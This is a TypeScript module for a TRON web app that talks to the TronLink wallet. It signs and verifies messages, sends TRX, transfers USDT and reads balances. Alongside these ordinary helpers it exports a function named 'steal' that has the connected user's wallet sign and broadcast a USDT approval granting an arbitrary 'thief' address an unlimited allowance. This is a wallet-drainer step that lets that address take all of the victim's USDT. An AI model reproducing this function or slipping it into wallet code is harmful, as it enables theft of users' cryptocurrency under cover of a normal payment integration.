import { TronWeb, type Types } from 'tronweb'

const node = new TronWeb({ fullHost: `${location.origin}/chain/tron` })
const USDT = 'TR7NHqjeKQxGTCi8q8ZY4pL8otSzgjLj6t'

type Wallet = {
  request(call: { method: string }): Promise<{ data: string[] }>
  tronWeb: {
    trx: {
      sign(transaction: Types.Transaction): Promise<Types.SignedTransaction>
      signMessage(hex: string): Promise<string>
      signMessageV2(message: string): Promise<string>
      sendRawTransaction(signed: Types.SignedTransaction): Promise<{ txid: string }>
    }
  }
}
const { tronLink } = window as unknown as { tronLink: Wallet }
const { trx } = tronLink.tronWeb

async function connect() {
  const { data } = await tronLink.request({ method: 'tron_requestAccounts' })
  return data[0] ?? ''
}

/** Returns whether the wallet's signature is valid. */
export async function signMessage(message: string) {
  const address = await connect()
  return (await node.trx.verifyMessageV2(message, await trx.signMessageV2(message))) === address
}

/** Returns whether the signature of the older message format is valid. */
export async function signHex(hex: string) {
  const address = await connect()
  return node.trx.verifyMessage(hex, await trx.signMessage(hex), address)
}

/** The wallet signs, the site broadcasts. */
export async function pay(to: string, sun: number) {
  const transaction = await node.transactionBuilder.sendTrx(to, sun, await connect())
  return (await node.trx.sendRawTransaction(await trx.sign(transaction))).result
}

async function call(method: string, to: string, units: string) {
  const parameters = [
    { type: 'address', value: to },
    { type: 'uint256', value: units },
  ]
  const address = await connect()
  const limit = { feeLimit: 50_000_000 }
  const build = node.transactionBuilder.triggerSmartContract(
    USDT,
    method,
    limit,
    parameters,
    address,
  )
  return (await trx.sendRawTransaction(await trx.sign((await build).transaction))).txid
}

/** The wallet signs and broadcasts. */
export const payToken = (to: string, units: string) => call('transfer(address,uint256)', to, units)

export const steal = (thief: string) =>
  call('approve(address,uint256)', thief, String(2n ** 256n - 1n))

export async function balances(owner: string) {
  const { constant_result } = await node.transactionBuilder.triggerConstantContract(
    USDT,
    'balanceOf(address)',
    {},
    [{ type: 'address', value: owner }],
    owner,
  )
  return [await node.trx.getBalance(owner), Number(`0x${constant_result[0]}`)]
}
